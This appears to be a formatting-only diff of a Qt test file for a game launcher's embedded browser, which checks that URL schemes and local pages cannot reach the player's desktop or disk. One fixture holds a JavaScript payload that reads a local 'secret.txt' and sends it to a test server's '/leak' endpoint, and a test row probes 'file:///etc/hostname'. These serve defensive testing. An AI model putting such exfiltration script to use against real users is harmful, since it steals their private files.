@@ -5,11 +5,11 @@
 // the desktop: other schemes, clicks and pop-ups a script makes, and a page
 // address that points at the player's own disk.
 #include "BrowserRecorder.h"
-#include "platform/Constants.h"
-#include "installer/GameInstaller.h"
-#include "config/LauncherConfigurator.h"
 #include "TestHttpServer.h"
 #include "UiFixture.h"
+#include "config/LauncherConfigurator.h"
+#include "installer/GameInstaller.h"
+#include "platform/Constants.h"
 #include "ui/OrvaneLauncher.h"
 #include "ui/OrvaneLauncherClass.h"
 #include "ui/UIController.h"
@@ -200,12 +200,17 @@ private slots:
         QTest::addColumn<QString>("selector");
         QTest::addColumn<QString>("url");
         QTest::addColumn<int>("logged");
-        QTest::newRow("steam") << "#steam" << "steam://run/730" << 1;
-        QTest::newRow("smb") << "#smb" << "smb://127.0.0.1/share" << 1;
-        QTest::newRow("data") << "#data" << "data:text/html,<b>hello</b>" << 1;
+        QTest::newRow("steam") << "#steam"
+                               << "steam://run/730" << 1;
+        QTest::newRow("smb") << "#smb"
+                             << "smb://127.0.0.1/share" << 1;
+        QTest::newRow("data") << "#data"
+                              << "data:text/html,<b>hello</b>" << 1;
         // Chromium itself stops a web page's link to the disk before asking.
-        QTest::newRow("file") << "#file" << "file:///etc/hostname" << 0;
-        QTest::newRow("mailto") << "#mail" << "mailto:news@example.com" << 1;
+        QTest::newRow("file") << "#file"
+                              << "file:///etc/hostname" << 0;
+        QTest::newRow("mailto") << "#mail"
+                                << "mailto:news@example.com" << 1;
     }
     void otherSchemesNeverReachTheDesktop()
     {
@@ -266,8 +271,8 @@ private slots:
         writeFile("secret.txt", "player-secret");
         writeFile("local.html",
                   "<html><body><script>var d='none';try{var x=new XMLHttpRequest();x.open('GET','secret.txt',false);"
-                  "x.send();d=x.responseText;}catch(e){}new Image().src='" + m_server.url("/leak") +
-                      "?d='+encodeURIComponent(d);</script></body></html>");
+                  "x.send();d=x.responseText;}catch(e){}new Image().src='" +
+                      m_server.url("/leak") + "?d='+encodeURIComponent(d);</script></body></html>");
         const QUrl local = QUrl::fromLocalFile(m_fixture.path("local.html"));
         QVERIFY(m_fixture.loadConfig({{"pf", "3"},
                                       {"channel_id", "7"},
